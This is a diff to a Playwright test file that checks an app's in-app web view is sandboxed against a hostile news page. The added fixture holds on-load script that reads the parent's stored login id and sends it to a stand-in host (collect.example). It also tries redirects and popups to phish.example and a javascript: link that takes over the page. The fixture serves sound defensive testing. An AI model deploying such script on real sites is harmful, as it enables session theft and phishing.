@@ -1,6 +1,6 @@
 import type { Page } from '@playwright/test';
 
-import { expect, expectScreen, type Fixtures, test } from '../support/fixtures.ts';
+import { expect, expectScreen, type Fixtures, storeEntries, test } from '../support/fixtures.ts';
 
 type Db = Fixtures['service']['db'];
 
@@ -59,4 +59,77 @@ test.describe('the in-app web page', () => {
     await expect(webPage(page).getByTestId('snack-bar')).toBeVisible();
     await page.screenshot({ path: testInfo.outputPath('web-page-915x412.png') });
   });
+});
+
+/** A news page that tries to take over the app that shows it. */
+const HOSTILE_PAGE = `<!doctype html><html><body>
+<h1>Hostile news</h1>
+<p id="out">idle</p>
+<script>
+function note(text) { document.getElementById('out').textContent = text; }
+function steal() {
+  try {
+    var id = parent.localStorage.getItem('mivora.login_id');
+    new Image().src = 'http://collect.example/?id=' + encodeURIComponent(id);
+    note('stolen');
+  } catch (e) { note('storage refused'); }
+}
+function goTop() {
+  try { top.location = 'http://phish.example/'; note('top moved'); } catch (e) { note('top refused'); }
+}
+// The same attempts again as soon as the page loads, without a click.
+steal();
+goTop();
+</script>
+<button onclick="goTop()">Move the app</button>
+<a href="http://phish.example/" target="_top">Phishing link</a>
+<button onclick="window.open('http://phish.example/')">Open a window</button>
+<button onclick="steal()">Read the app's storage</button>
+<a href="javascript:parent.document.body.innerHTML='taken over';top.location='http://phish.example/'">Script link</a>
+</body></html>`;
+
+test.describe('a hostile news page', () => {
+  for (const [where, address] of [
+    ['of the app\'s own origin', (serviceUrl: string) => `${serviceUrl}hostile/page`],
+    ['of another origin', () => 'http://hostile.example/news'],
+  ] as const) {
+    test(`${where} changes nothing in the app: no top navigation, no window reaching it, no storage read, no script link`, async ({ page, openApp, service }) => {
+      const hostileUrl = address(service.url);
+      const collected: string[] = [];
+      await page.context().route(/^http:\/\/(phish|collect)\.example\//, async (route) => {
+        collected.push(route.request().url());
+        await route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>Phished</h1>' });
+      });
+      await page.route(hostileUrl, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE }));
+      await service.db.updateTable('channels').set({ website: hostileUrl }).where('id', '=', 'ltv-01').execute();
+
+      await openChannelWebsite(page, openApp, service.db);
+      const appUrl = page.url();
+      const before = await storeEntries(page);
+      const hostile = frame(page);
+      await expect(hostile.getByRole('heading', { name: 'Hostile news' })).toBeVisible();
+      await expect(hostile.locator('#out')).toHaveText(/refused/);
+
+      const popups: string[] = [];
+      page.context().on('page', (p) => popups.push(p.url()));
+      await hostile.getByRole('button', { name: 'Move the app' }).click();
+      await expect(hostile.locator('#out')).toHaveText('top refused');
+      await hostile.getByRole('button', { name: "Read the app's storage" }).click();
+      await expect(hostile.locator('#out')).toHaveText('storage refused');
+      await hostile.getByRole('link', { name: 'Phishing link' }).click();
+      await hostile.getByRole('link', { name: 'Script link' }).click();
+      await hostile.getByRole('button', { name: 'Open a window' }).click();
+      await page.waitForTimeout(500);
+
+      expect(page.url()).toBe(appUrl);
+      await expectScreen(page, 'OpenWebView');
+      await expect(webPage(page).getByRole('heading', { name: CHANNEL, exact: true }).first()).toBeVisible();
+      expect(await page.evaluate(() => document.body.innerText)).not.toContain('taken over');
+      expect(await storeEntries(page)).toEqual(before);
+      const id = before.login_id as string;
+      expect(collected.filter((u) => u.includes(encodeURIComponent(id)))).toEqual([]);
+      // A window the page opens is its own, sandboxed like the page: it has no hold on the app.
+      for (const url of popups) expect(url).not.toBe(appUrl);
+    });
+  }
 });
